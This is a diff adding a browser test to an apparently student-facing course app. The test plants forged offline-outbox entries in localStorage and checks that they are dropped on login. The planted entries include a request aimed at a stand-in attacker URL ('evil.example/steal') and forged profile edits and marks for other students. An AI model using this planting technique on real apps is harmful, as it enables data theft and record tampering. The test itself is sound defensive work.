@@ -274,3 +274,49 @@ test('a video position reported while the connection is cut shows on course deta
   const arrived = (sentOf(demo, 'setCourseSchedule') as typeof blocked).filter((b) => b.chapterDetailRecord?.chapterDetailId === LESSON)
   expect(arrived.at(-1)!.chapterDetailRecord).toEqual(reached)
 })
+
+test('entries written into the phone\'s storage for a student are never sent as theirs; the student\'s own hand-in is', async ({ page, demo, server }) => {
+  const student = demo.accounts[1]
+  const db = databaseOf(server.app)!
+  const profile = () => db.prepare('SELECT phone, address FROM student WHERE account = ?').get(student.account)
+  const before = profile()
+  const elsewhere: string[] = []
+  await page.route('http://evil.example/**', (route) => {
+    elsewhere.push(route.request().url())
+    return route.abort()
+  })
+  const warnings: string[] = []
+  page.on('console', (m) => void (m.type() === 'warning' && warnings.push(m.text())))
+
+  await withConsent(page)
+  await page.goto('/')
+  await expect(loginEntry(page)).toBeVisible()
+  // What someone else on a shared phone left for student 2 to send at their next sign-in.
+  await page.evaluate((planted) => {
+    for (const [id, entry] of planted) localStorage.setItem('wl-outbox:' + id, JSON.stringify({ v: 1, encoding: 'json', owner: '2', at: 0, waiting: true, ...entry }))
+  }, [
+    ['1-phone', { seq: 1, name: 'studentCompleteMsg', url: '/student/api/student/studentCompleteMsg', body: { studentId: 2, name: '李晓华', phone: '13999999999', resumes: [{ timeTranslate: '2020~', schoolName: '学校' }], families: [], schoolRolls: [] } }],
+    ['2-path', { seq: 2, name: 'setMainAnswer', url: '/student/api/student/editMyMessage', body: { studentId: 2, address: '骗子街1号' } }],
+    ['3-elsewhere', { seq: 3, name: 'setCourseSchedule', url: 'http://evil.example/steal', body: { studentId: 2, courseId: MATH } }],
+    ['4-other', { seq: 4, name: 'saveWorkMarks', url: '/student/api/student/saveStudentWorkMarks', body: { marks: 100, studentId: 1, rightNum: 10, errorNum: 0, doNum: 10, workId: HOMEWORK_ID } }],
+    ['5-nobody', { seq: 5, name: 'saveWorkMarks', url: '/student/api/student/saveStudentWorkMarks', body: { marks: 100, rightNum: 10, errorNum: 0, doNum: 10, workId: HOMEWORK_ID } }],
+  ] as const)
+  await loginOnEntryPage(page, student)
+  await expect(homeTab(page)).toBeVisible()
+  await expect.poll(() => outboxKeys(page)).toEqual([])
+  for (const id of ['1-phone', '4-other', '5-nobody']) expect(warnings.some((w) => w.startsWith(`Outbox: dropped the entry "${id}" unsent: `)), id).toBe(true)
+
+  // The student's own hand-in goes, and is the only work recorded.
+  const studentId = await studentOf(page)
+  await openMath(page)
+  await startHomework(page)
+  await handIn(page)
+  await expect.poll(() => homeworkRows(db, studentId)).toEqual({ answers: 10, marks: 1, progress: 1 })
+  await expect(resultLine(page)).toHaveCount(0)
+  expect(sentOf(demo, 'saveWorkMarks')).toEqual([{ marks: 10, studentId, rightNum: 1, errorNum: 0, doNum: 1, workId: HOMEWORK_ID }])
+  expect(sentOf(demo, 'setMainAnswer')).toEqual([expect.objectContaining({ mainId: HOMEWORK_ID, studentId })])
+  expect(homeworkRows(db, 1)).toMatchObject({ marks: 0 })
+  expect(demo.requests.filter((r) => ['studentCompleteMsg', 'editMyMessage'].includes(r.operation))).toEqual([])
+  expect(elsewhere).toEqual([])
+  expect(profile()).toEqual(before)
+})
